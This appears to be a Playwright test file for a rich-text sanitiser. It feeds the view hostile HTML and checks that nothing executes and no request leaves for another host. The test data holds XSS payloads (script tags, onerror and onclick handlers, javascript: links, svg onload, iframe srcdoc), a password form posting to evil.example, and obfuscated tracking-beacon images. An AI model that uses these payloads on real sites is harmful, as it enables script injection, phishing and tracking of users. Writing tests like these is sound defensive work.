/*
 * Puts markup into the rich-text view, through a demo page and through a stored message, and
 * checks in a real browser what is left of it. Script that runs would set window.__pwned, so that
 * value has to stay undefined. Where requests matter, a listener is attached before the content is
 * shown, because it reports only what is sent after that. Short fixed waits come before checks
 * that something did not happen, since an absence cannot be polled for.
 */
import { message } from '../../server/src/testing/factories.ts'
import { test, expect, open, signedIn, topPage } from './fixtures'

/**
 * Name of the test, markup, and the text that must still be readable. The third part matters
 * because a view that simply dropped everything would pass the other checks.
 */
const hostile: Array<[string, string, string]> = [
  ['script tag', '<p>正文</p><script>window.__pwned="script"</script>', '正文'],
  ['onerror on an image', '<img src="x" onerror="window.__pwned=\'onerror\'">说明', '说明'],
  ['event handler on text', '<p onclick="window.__pwned=\'click\'" onmouseover="window.__pwned=\'over\'">点我</p>', '点我'],
  ['javascript: link', '<a href="javascript:window.__pwned=\'link\'">链接</a>', '链接'],
  ['svg with script', '<svg><script>window.__pwned="svg"</script><circle r="5"/></svg>图形', '图形'],
  ['svg onload', '<svg onload="window.__pwned=\'svgload\'"></svg>文字', '文字'],
  ['iframe', '<iframe src="javascript:parent.__pwned=\'iframe\'"></iframe>框架', '框架'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>内容', '内容'],
  ['CSS expression and url', '<p style="width:expression(alert(1));background:url(javascript:alert(1));color:red">样式</p>', '样式'],
  ['style that escapes its box', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">遮罩</div>', '遮罩'],
  ['style element', '<style>body{display:none}</style><p>可见</p>', '可见'],
  ['form phishing', '<form action="https://evil.example"><input name="pwd"><button>提交</button></form>表单', '表单'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">刷新', '刷新'],
]

test.describe('rich text from the server runs nothing', () => {
  // The sanitiser parses the hostile markup before it drops handlers and style elements, and the page
  // policy refuses each of them at that parse: a second wall, and the only refusals these tests may see.
  test.use({ policyRefusals: /Executing inline event handler|Applying inline style/ })
  // A fresh load for each test keeps a __pwned set by one case from showing up in the next.
  // __setHtml appears only once the demo page's script has run, hence the wait.
  test.beforeEach(async ({ app, server }) => {
    await app.goto(server.url + 'harness.html?demo=rich-text')
    await app.waitForFunction(() => '__setHtml' in window)
  })

  for (const [name, html, kept] of hostile) {
    test(name, async ({ app }) => {
      // The markup is passed as an argument and not written into the function's source, so its
      // quotes and tags reach the page unchanged.
      await app.evaluate((h) => window.__setHtml(h), html)
      const box = app.locator('.rich-text')
      await expect(box).toContainText(kept)
      // Give handlers a chance to fire: hover and click everything inside, wait a little.
      for (const el of await box.locator('*').all()) await el.click({ force: true, trial: false }).catch(() => {})
      // An onerror handler fires only after the picture has failed to load, so reading at once
      // could be too early.
      await app.waitForTimeout(100)
      expect(await app.evaluate(() => window.__pwned)).toBeUndefined()
      // The page policy can stop a handler as well, so an undefined __pwned does not prove that
      // the attribute is gone. This looks at the rendered elements themselves and returns entries
      // such as "P[onclick]", so a failure names what was left.
      const leftovers = await box.evaluate((root) =>
        [...root.querySelectorAll('*')].flatMap((el) =>
          [...el.attributes]
            .filter((a) => /^on/i.test(a.name) || /javascript:|expression|url\(/i.test(a.value))
            .map((a) => `${el.tagName}[${a.name}]`),
        ),
      )
      expect(leftovers).toEqual([])
      // Counts elements that must not be rendered at all, even with harmless attributes.
      expect(await box.locator('script, iframe, style, form, input, meta, object, embed').count()).toBe(0)
    })
  }

  test('keeps images and ordinary formatting, within its box', async ({ app, server }) => {
    await app.evaluate(() =>
      window.__setHtml(
        '<h3>标题</h3><p style="color: rgb(245, 63, 63); position: absolute; top: -500px">红字</p><ul><li>一</li></ul><table><tr><td>格</td></tr></table><img src="/static/img/apply-success.png" alt="图">',
      ),
    )
    const box = app.locator('.rich-text')
    await expect(box.locator('h3')).toHaveText('标题')
    await expect(box.locator('p')).toHaveCSS('color', 'rgb(245, 63, 63)')
    // The colour and the position stand in the same style attribute, so the sanitiser has to
    // choose by property and not keep or drop the attribute as a whole.
    await expect(box.locator('p')).toHaveCSS('position', 'static')
    await expect(box.locator('li, td')).toHaveText(['一', '格'])
    // A path of server HTML is a path on the static host, which is this server here.
    await expect(box.locator('img')).toHaveAttribute('src', server.url + 'static/img/apply-success.png')
    // A paragraph moved by top: -500px would lie above the box. Comparing the rectangles shows the
    // placement the browser really used, whatever the styles say.
    const inBox = await app.evaluate(() => {
      const outer = document.querySelector('[data-testid=box]')!.getBoundingClientRect()
      const p = document.querySelector('.rich-text p')!.getBoundingClientRect()
      return p.top >= outer.top && p.left >= outer.left
    })
    expect(inBox).toBe(true)
  })
})

/** Pictures of server HTML that would call another host, in the forms a sanitiser can miss. */
const beacons = [
  '<img src="http://elsewhere.example/beacon.gif?a=1">',
  '<img src="//elsewhere.example/beacon?a=2">',
  '<img src="HTTPS://ELSEWHERE.EXAMPLE/beacon?a=3">',
  '<img src="&#104;&#116;&#116;&#112;&#58;//elsewhere.example/beacon?a=4">',
  '<img src="\\\\elsewhere.example\\beacon?a=5">',
  '<img src="/static/img/apply-success.png" srcset="http://elsewhere.example/b?a=6 1x, http://elsewhere.example/b?a=7 2x">',
  '<picture><source srcset="http://elsewhere.example/b?a=8"><img src="http://elsewhere.example/b?a=9"></picture>',
  '<table background="http://elsewhere.example/b?a=10"><tr><td background="//elsewhere.example/b?a=11">格</td></tr></table>',
  '<video poster="http://elsewhere.example/b?a=12" src="http://elsewhere.example/b?a=13"><source src="http://elsewhere.example/b?a=14"></video>',
  '<p style="background-image:url(http://elsewhere.example/b?a=15)">字</p>',
  '<svg><image href="http://elsewhere.example/b?a=16"></image></svg>',
  '<image src="http://elsewhere.example/b?a=17">',
]

test.describe('rich text loads nothing from another host', () => {
  test('no picture form of server HTML makes a request leave for another host', async ({ app, server }) => {
    // The numbers in the addresses, a=1 to a=17, differ, so an entry in this list tells which form
    // got through.
    const away: string[] = []
    app.on('request', (r) => {
      // data: and blob: addresses are resolved inside the browser and reach no host. The browser
      // reports full addresses, so forms such as "//host" and the one with backslashes are caught
      // by the same test.
      if (!r.url().startsWith(server.url) && !/^(data|blob):/.test(r.url())) away.push(r.url())
    })
    await app.goto(server.url + 'harness.html?demo=rich-text')
    await app.waitForFunction(() => '__setHtml' in window)
    // The paragraph and the picture come after the other markup; once they show, the parser has
    // gone through everything before them.
    await app.evaluate((h) => window.__setHtml(h), beacons.join('') + '<p>正文</p><img src="/static/img/apply-success.png">')
    const box = app.locator('.rich-text')
    await expect(box).toContainText('正文')
    // The picture of the static host is still there and loads.
    await expect(box.locator('img[src$="/static/img/apply-success.png"]').first()).toHaveJSProperty('complete', true)
    await app.waitForTimeout(300)
    expect(away).toEqual([])
    // Goes further than the request list: an address that was kept but not fetched would be found
    // here.
    expect(await box.innerHTML()).not.toContain('elsewhere')
  })

  test('a message with a tracking picture is read without calling its host', async ({ app, server }) => {
    await signedIn(app, server)
    // The same markup takes the way of real content: stored in the database, fetched by the
    // message page, then rendered.
    const id = message(server.db, { title: '通知', content: '<p>月度结算</p>' + beacons.join('') })
    // Attached after signing in and before the page opens, so it covers the whole load of the
    // message.
    const away: string[] = []
    app.on('request', (r) => {
      if (!r.url().startsWith(server.url) && !/^(data|blob):/.test(r.url())) away.push(r.url())
    })
    await open(app, server, `/pages/message/detail?id=${id}`)
    await expect(topPage(app).locator('.rich-text')).toContainText('月度结算')
    await app.waitForTimeout(300)
    expect(away).toEqual([])
  })
})
